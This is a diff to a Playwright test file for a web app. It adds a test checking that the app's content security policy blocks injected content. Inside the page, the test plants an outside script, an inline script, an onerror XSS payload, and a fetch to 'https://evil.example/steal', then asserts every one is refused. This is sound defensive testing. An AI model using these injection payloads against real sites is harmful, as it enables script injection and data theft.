@@ -4,11 +4,13 @@ import { join } from 'node:path';
 
 import { ORIGIN } from '../dev/member-api/data.mjs';
 import { API, expect, test } from './fixtures';
+import { APP_URL } from './ports';
 import {
   apiRequests,
   demo,
   demoTokens,
   headerOf,
+  loginThroughForm,
   override,
   readStore,
   seedSession,
@@ -70,9 +72,61 @@ test.describe('the app', () => {
       expect(Number(settings['maximum-scale'])).toBeGreaterThanOrEqual(2);
     }
   });
+
+  test('its content policy refuses injected scripts and outside loads, and the app runs', async ({
+    browser,
+  }) => {
+    // A page of its own: the refusals below are console errors, which fail the shared page.
+    const context = await browser.newContext({ baseURL: APP_URL });
+    const page = await context.newPage();
+    await page.addInitScript(() => {
+      const seen: string[] = [];
+      (window as unknown as { refused: string[] }).refused = seen;
+      document.addEventListener('securitypolicyviolation', (e) =>
+        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+      );
+    });
+    await page.goto('/');
+    await loginThroughForm(page, demo.member.email, demo.member.password);
+    await expect(page).toHaveURL(/\/dashboard$/);
+    await expect(page.locator('.news-card').first()).toBeVisible();
+    // The app's own start (scripts, the stylesheet loader, pictures, the member API) broke nothing.
+    expect(await page.evaluate(() => (window as unknown as { refused: string[] }).refused)).toEqual(
+      [],
+    );
+
+    const result = await page.evaluate(async () => {
+      const w = window as unknown as { refused: string[]; hacked?: number };
+      const add = (html: string) => document.body.insertAdjacentHTML('beforeend', html);
+      const outside = document.createElement('script');
+      outside.src = 'https://evil.example/x.js';
+      document.body.append(outside);
+      const inline = document.createElement('script');
+      inline.textContent = 'window.hacked = 1';
+      document.body.append(inline);
+      add('<img src="x" onerror="window.hacked = 2">');
+      add('<img src="http://evil.example/p.png">');
+      await fetch('https://evil.example/steal').catch(() => undefined);
+      await new Promise((resolve) => setTimeout(resolve, 500));
+      return { hacked: w.hacked ?? null, refused: [...w.refused].sort() };
+    });
+    expect(result).toEqual({
+      hacked: null,
+      refused: [
+        'connect-src https://evil.example/steal',
+        'img-src http://evil.example/p.png',
+        'script-src-attr inline',
+        'script-src-elem https://evil.example/x.js',
+        'script-src-elem inline',
+      ],
+    });
+    await context.close();
+  });
 });
 
 test.describe('the store against real IndexedDB', () => {
+  // The store check is a script of the test's own, which the app's content policy refuses.
+  test.use({ bypassCSP: true });
   let bundle: string;
 
   test.beforeAll(async () => {
